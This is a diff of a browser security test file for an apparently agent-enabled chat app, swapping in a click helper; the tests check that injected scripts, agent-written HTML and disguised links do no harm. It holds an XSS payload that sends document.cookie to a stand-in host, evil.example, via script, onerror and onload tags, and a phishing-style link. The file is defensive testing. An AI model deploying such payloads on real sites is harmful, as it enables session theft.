@@ -5,7 +5,7 @@ import type { Page } from "puppeteer-core";
 import { afterAll, beforeAll, expect, test, vi } from "vitest";
 import { type RunningEngine, startEngine } from "../engine";
 import { askHost, type Client, forget, signIn, startClient } from "./client";
-import { CHANNEL_BOX, messageWith, openChannel } from "./together-window";
+import { CHANNEL_BOX, clickIn, messageWith, openChannel } from "./together-window";
 
 const steal = "globalThis.pwned = 1; top.pwned = 1; fetch('https://evil.example/' + document.cookie)";
 const script = `<script>${steal}</script><img src="x" onerror="${steal}"><svg onload="${steal}"></svg>`;
@@ -130,7 +130,7 @@ test.each(Object.keys(replies))("an agent that was talked into %s does no harm",
 
 test("a page that an agent wrote runs in a frame that reaches nothing", async () => {
   await askHost(writer, "sendMessage", "frost-alerts", "@almanac html");
-  await (await (await messageWith(reader, "HTML")).waitForSelector(".artifact-card"))?.click();
+  await clickIn(await messageWith(reader, "HTML"), ".artifact-card");
   const frame = await reader.waitForFrame((frame) => frame.url().includes("sandbox-frame"));
   await frame.waitForSelector("h1::-p-text(Framed)");
   expect(await damage()).toEqual([]);
@@ -138,7 +138,7 @@ test("a page that an agent wrote runs in a frame that reaches nothing", async ()
 
 test("a link that pretends to lead elsewhere says so before it opens", async () => {
   await askHost(writer, "sendMessage", "frost-alerts", "Sign in at [https://bank.example](https://evil.example)");
-  await (await (await messageWith(reader, "Sign in at")).waitForSelector("a"))?.click();
+  await clickIn(await messageWith(reader, "Sign in at"), "a");
   // The question is not the page's: only the window's accessibility tree has it.
   const isAsked = async () => JSON.stringify(await reader.accessibility.snapshot({ interestingOnly: false }));
   await vi.waitFor(async () => expect(await isAsked()).toContain("it actually goes to"), { timeout: 5_000 });
